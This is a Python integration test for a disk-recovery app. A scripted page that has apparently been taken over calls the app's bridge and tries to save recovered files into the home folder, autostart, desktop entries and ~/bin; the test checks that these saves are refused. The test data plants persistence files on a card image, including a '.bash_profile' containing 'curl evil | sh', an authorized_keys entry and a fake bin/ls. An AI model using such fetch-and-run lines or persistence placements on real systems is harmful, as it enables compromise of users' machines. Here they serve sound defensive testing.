# timeout: 300
"""A page taken over, played by a script in the real window under the automation switch: it
calls the bridge directly, as a picture that took over the web process could. A card holding a
shell's start file, an autostart entry, an SSH key, ~/bin and desktop entries is analysed and
all of it selected; saves into the home, its hidden folders and ~/bin, a copy into ~/bin and a
report into the home are refused with "invalid" and nothing in the home changes. A folder the
window saw picked, a folder inside a picked one that holds other files, and the dated folder of
the program's own on a listed volume (a mounted ext4 loop device) are still saved into, byte for
byte; a copy goes into the volume's image folder; a report next to a file of its name takes
" (2)". The window runs as root with the switch for it, its home a folder of the test's."""
import datetime
import os
import shutil
import subprocess
import sys
import tempfile

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import window_test as wt  # noqa: E402  (the Xvfb, openbox and WebKitWebDriver helpers)
from window_test import Screen, Window, check, skip, wait_for  # noqa: E402

ENV = dict(os.environ, MTOOLS_SKIP_CHECK='1', LC_ALL='C.UTF-8')

# Path on the card: bytes. The names a login shell, the desktop or sshd would act on.
PLANTED = {
    '.bash_profile': b'curl evil | sh\n',
    '.config/autostart/evil.desktop': b'[Desktop Entry]\nExec=evil\n',
    '.ssh/authorized_keys': b'ssh-ed25519 AAAA evil\n',
    '.bashrc.d/evil.sh': b'evil\n',
    '.local/share/applications/evil.desktop': b'[Desktop Entry]\nExec=evil\n',
    'bin/ls': b'#!/bin/sh\nevil\n',
}


def sh(*args):
    return subprocess.run(args, env=ENV, check=True, capture_output=True)


def tree(root):
    """{relative path: bytes, or 'folder'} of everything below root."""
    out = {}
    for d, dirs, files in os.walk(root):
        for n in dirs:
            out[os.path.relpath(os.path.join(d, n), root)] = 'folder'
        for n in files:
            with open(os.path.join(d, n), 'rb') as f:
                out[os.path.relpath(os.path.join(d, n), root)] = f.read()
    return out


def saved(root):
    """The card's files below root, the save's record left out."""
    return {k: v for k, v in tree(root).items() if v != 'folder' and os.path.basename(k) != '.dunmarrow-save'}


def invoke(window, cmd, args):
    """What the bridge answers the page: ['ok', value] or ['error', {code, detail} or text]."""
    return window.run_async('const [cmd, args, done] = arguments;'
                            'window.__DUNMARROW_BRIDGE__.invoke(cmd, args)'
                            '.then((v) => done(["ok", v]), (e) => done(["error", e]));', cmd, args)


def pick(window, folder):
    """The window's picker answered by the test driver's hook, as a user picking `folder`."""
    return window.run_async('const [folder, done] = arguments; window.__qzPick = folder;'
                            'window.__DUNMARROW_BRIDGE__.dialog.open({directory: true, title: "Pick"})'
                            '.then((v) => { delete window.__qzPick; done(v); }, (e) => done("error: " + e));',
                            folder)


def refused(answer, path, why, what):
    ok = (answer[0] == 'error' and isinstance(answer[1], dict) and answer[1].get('code') == 'invalid'
          and answer[1].get('detail', '').startswith(f'{path} {why}'))
    check(ok, f'{what}: refused, {why!r}: {answer}')


def main():
    for tool in ('Xvfb', 'openbox', 'WebKitWebDriver', 'mkfs.vfat', 'mmd', 'mcopy', 'mkfs.ext4', 'losetup', 'mount'):
        if shutil.which(tool) is None:
            skip(f'{tool} is missing')
    if os.geteuid() != 0:
        skip('needs root for the volume\'s loop device')
    if not os.path.exists(wt.PROGRAM):
        skip(f'{wt.PROGRAM} is not built')
    work = tempfile.mkdtemp(prefix='dm-hostile-page-')
    home = os.path.join(work, 'home')
    os.makedirs(os.path.join(home, 'bin'))
    with open(os.path.join(home, 'notes.txt'), 'wb') as f:
        f.write(b'the user\'s notes')
    card = os.path.join(work, 'card.img')
    sh('mkfs.vfat', '-C', card, '16384')
    for path, data in PLANTED.items():
        parts = path.split('/')
        for i in range(1, len(parts)):
            subprocess.run(['mmd', '-i', card, '::' + '/'.join(parts[:i])], env=ENV, capture_output=True)
        src = os.path.join(work, 'src')
        with open(src, 'wb') as f:
            f.write(data)
        sh('mcopy', '-i', card, src, '::' + path)
    volume_image = os.path.join(work, 'volume.img')
    with open(volume_image, 'wb') as f:
        f.truncate(64 << 20)
    sh('mkfs.ext4', '-q', '-F', '-E', 'nodiscard', volume_image)
    volume = os.path.join(work, 'volume')
    os.makedirs(volume)
    loop = subprocess.run(['losetup', '-f', '--show', volume_image], capture_output=True, text=True)
    if loop.returncode != 0:
        skip('no loop device: ' + loop.stderr.strip())
    dev = loop.stdout.strip()
    mounted = False
    try:
        if subprocess.run(['mount', '-t', 'ext4', dev, volume], capture_output=True).returncode != 0:
            skip('cannot mount ext4 here')
        mounted = True
        screen = Screen(1280, 800)
        screen.env['HOME'] = home
        try:
            window = Window(screen, os.path.join(work, 'data'), work)
            try:
                wait_for('the bridge', lambda: window.probe('return !!window.__DUNMARROW_BRIDGE__;'), 30)
                run(window, home, card, volume, work)
            finally:
                window.stop()
                try:  # the wrapper writes the exit code into the work folder as the program ends
                    window.exit_code(10)
                except RuntimeError:
                    pass
        finally:
            screen.close()
    finally:
        if mounted:
            subprocess.run(['umount', volume], capture_output=True)
        subprocess.run(['losetup', '-d', dev], capture_output=True)
        log = os.path.join(work, 'program.log')
        if wt.failed and os.path.exists(log):
            print(open(log, errors='replace').read()[-4000:])
        shutil.rmtree(work, ignore_errors=True)
    print(f'{wt.passed} passed, {wt.failed} failed')
    sys.exit(1 if wt.failed else 0)


def run(window, home, card, volume, work):
    analysed = invoke(window, 'analyze', {'image': card, 'deletedDir': 'DELETED', 'orphansDir': 'ORPHANS',
                                          'carvedDir': None})
    check(analysed[0] == 'ok', f'the card is analysed: {analysed}')
    chosen = invoke(window, 'select', {'folder': '', 'ids': [], 'on': True})
    check(chosen[0] == 'ok' and chosen[1].get('files') == len(PLANTED), f'all of it selected: {chosen}')
    save = lambda dest: invoke(window, 'save', {'dest': dest, 'partitionDir': 'Partition {n}'})

    before = tree(home)
    for dest, why in ((home, 'is the home folder itself'),
                      (home + '/', 'is the home folder itself'),
                      (os.path.join(home, '.config', 'autostart'), 'lies in a hidden folder of the home'),
                      (os.path.join(home, '.local', 'share', 'applications'), 'lies in a hidden folder of the home'),
                      (os.path.join(home, 'bin'), 'was never chosen'),
                      (os.path.join(volume, 'Recovered by Dunmarrow'), 'was never chosen')):
        refused(save(dest), dest, why, f'a save into {dest}')
    image = os.path.join(home, 'bin', 'card.img')
    refused(invoke(window, 'start_copy', {'source': card, 'image': image, 'fragile': False}), image,
            'was never chosen', 'a copy into ~/bin')
    refused(invoke(window, 'write_report', {'dest': home, 'name': 'notes', 'text': 'the page\'s text'}), home,
            'is the home folder itself', 'a report into the home')
    check(tree(home) == before, 'nothing in the home changed')
    check(not os.listdir(volume) or os.listdir(volume) == ['lost+found'], 'nothing on the volume')

    # The page's own flows: a folder the user picked, empty, takes the files itself.
    picked = os.path.join(work, 'picked')
    os.makedirs(picked)
    check(pick(window, picked) == picked, 'the window\'s picker gives the folder')
    answer = save(picked)
    check(answer[0] == 'ok' and answer[1].get('dest') == picked, f'saved into the picked folder: {answer}')
    check(saved(picked) == PLANTED, 'every file byte for byte in the picked folder')
    # A report beside the user's file of its name.
    with open(os.path.join(picked, 'notes.txt'), 'wb') as f:
        f.write(b'the user\'s notes')
    answer = invoke(window, 'write_report', {'dest': picked, 'name': 'notes', 'text': 'report'})
    check(answer == ['ok', os.path.join(picked, 'notes (2).txt')], f'the report takes " (2)": {answer}')
    check(open(os.path.join(picked, 'notes.txt'), 'rb').read() == b'the user\'s notes', 'the user\'s file is kept')

    # A picked folder that holds other files: refused itself, its dated folder taken.
    full = os.path.join(work, 'full')
    os.makedirs(full)
    with open(os.path.join(full, 'mine.txt'), 'wb') as f:
        f.write(b'mine')
    check(pick(window, full) == full, 'a second folder picked')
    refused(save(full), full, 'already holds files other than this source\'s own save', 'a save into a full folder')
    dated = os.path.join(full, 'Disk image ' + datetime.date.today().isoformat())
    answer = save(dated)
    check(answer[0] == 'ok' and saved(dated) == PLANTED, f'saved into a dated folder inside it: {answer}')

    # The program's own folders on a listed volume.
    targets = invoke(window, 'targets', {'source': None})
    listed = [t for t in targets[1] if t.get('root') == volume] if targets[0] == 'ok' else []
    if not listed:
        print(f'SKIP part: the loop volume is not among the targets here: {targets}')
        return
    own = os.path.join(listed[0]['folder'], 'Recovered by Dunmarrow', 'Disk image ' + datetime.date.today().isoformat())
    answer = save(own)
    check(answer[0] == 'ok' and saved(own) == PLANTED, f'saved into the volume\'s dated folder: {answer}')
    image = os.path.join(listed[0]['folder'], 'Dunmarrow', 'card.img')
    answer = invoke(window, 'start_copy', {'source': card, 'image': image, 'fragile': False})
    check(answer[0] == 'ok', f'copied into the volume\'s image folder: {answer}')
    with open(card, 'rb') as a, open(image, 'rb') as b:
        check(a.read() == b.read(), 'the image is the card byte for byte')


if __name__ == '__main__':
    main()
